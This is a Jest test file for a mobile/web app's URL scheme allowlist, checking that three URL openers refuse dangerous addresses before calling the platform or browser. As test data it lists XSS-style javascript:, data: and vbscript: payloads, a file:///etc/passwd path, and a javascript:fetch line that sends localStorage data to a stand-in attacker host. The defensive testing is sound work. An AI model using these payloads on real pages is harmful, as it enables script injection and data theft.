/*
 * Holds the scheme check and the three openers to one rule: an address outside the listed schemes
 * is answered with false and goes no further. The first block tests the check itself, the second
 * tests that the openers use it before they call the platform or the browser window.
 */
import * as Linking from 'expo-linking';
import { LinkingUrlOpener } from '../LinkingUrlOpener';
import { isOpenableUrl } from '../openableUrl';
import { receiptUrlOpener } from '../receiptUrlOpener.web';
import { RecordingUrlOpener } from '../RecordingUrlOpener';
import { type UrlOpener } from '../types';

/**
 * Three ways to fail: a blank, tab or line break before the colon breaks the pattern; `ftp:` or
 * `ovra:` fit the pattern but are not listed; `/w/about` and the empty text have no scheme at all.
 */
const REFUSED = [
  'javascript:alert(document.domain)',
  'JavaScript:alert(1)',
  ' javascript:alert(1)',
  '\tjavascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'vbscript:msgbox(1)',
  'file:///etc/passwd',
  'intent://scan#Intent;scheme=zxing;end',
  'ovra://swishresult',
  'ftp://files.invalid/menu.pdf',
  '//evil.invalid/page',
  '/w/about',
  'villkor.html',
  '',
];

const OPENED = [
  'https://saltkvarn.invalid/villkor',
  'HTTP://saltkvarn.invalid',
  'mailto:bar@saltkvarn.invalid',
  'tel:+46812345',
  'maps://?q=Storgatan%201',
  'swish://paymentrequest?token=t&callbackurl=ovra%3A%2F%2Fswishresult',
];

describe('the schemes the app opens', () => {
  it.each(REFUSED)('refuses %j', (url) => {
    expect(isOpenableUrl(url)).toBe(false);
  });

  it.each(OPENED)('opens %j', (url) => {
    expect(isOpenableUrl(url)).toBe(true);
  });
});

describe('every opener refuses a script address before the platform sees it', () => {
  // The returned object plays the opened tab, which the web opener needs to answer true; null
  // would mean a blocked tab.
  const windowOpen = jest.fn(() => ({ opener: {} }));
  const pageWindow = globalThis as unknown as { open?: typeof window.open };
  const ownOpen = pageWindow.open;
  beforeEach(() => {
    windowOpen.mockClear();
    // The test environment's window is the global object, without a browser's `open`.
    pageWindow.open = windowOpen as unknown as typeof window.open;
    // Both mocks would say true, so a false answer below must come from the opener's own check.
    jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  });
  afterEach(() => {
    jest.restoreAllMocks();
    // `open` was set by plain assignment, which restoring the spies does not undo.
    pageWindow.open = ownOpen;
  });

  it.each<[string, () => UrlOpener]>([
    ['the platform opener', () => new LinkingUrlOpener()],
    ['the web receipt opener', () => receiptUrlOpener],
    ['the recorder of the tests and flows', () => new RecordingUrlOpener()],
  ])('%s', async (_name, make) => {
    const opener = make();
    const script = 'javascript:fetch("https://evil.invalid/?"+localStorage.length)';
    await expect(opener.open(script)).resolves.toBe(false);
    await expect(opener.canOpen(script)).resolves.toBe(false);
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect(Linking.canOpenURL).not.toHaveBeenCalled();
    expect(windowOpen).not.toHaveBeenCalled();
    // Shows that the opener does not simply refuse everything. It has to follow the checks above,
    // as it may itself call the platform or the window.
    await expect(opener.open('https://saltkvarn.invalid/villkor')).resolves.toBe(true);
  });

  it('the recorder keeps a refused address apart from what it opened', async () => {
    const opener = new RecordingUrlOpener();
    await opener.open('javascript:alert(1)');
    expect(opener.opened).toEqual([]);
    expect(opener.refused).toEqual(['javascript:alert(1)']);
  });
});
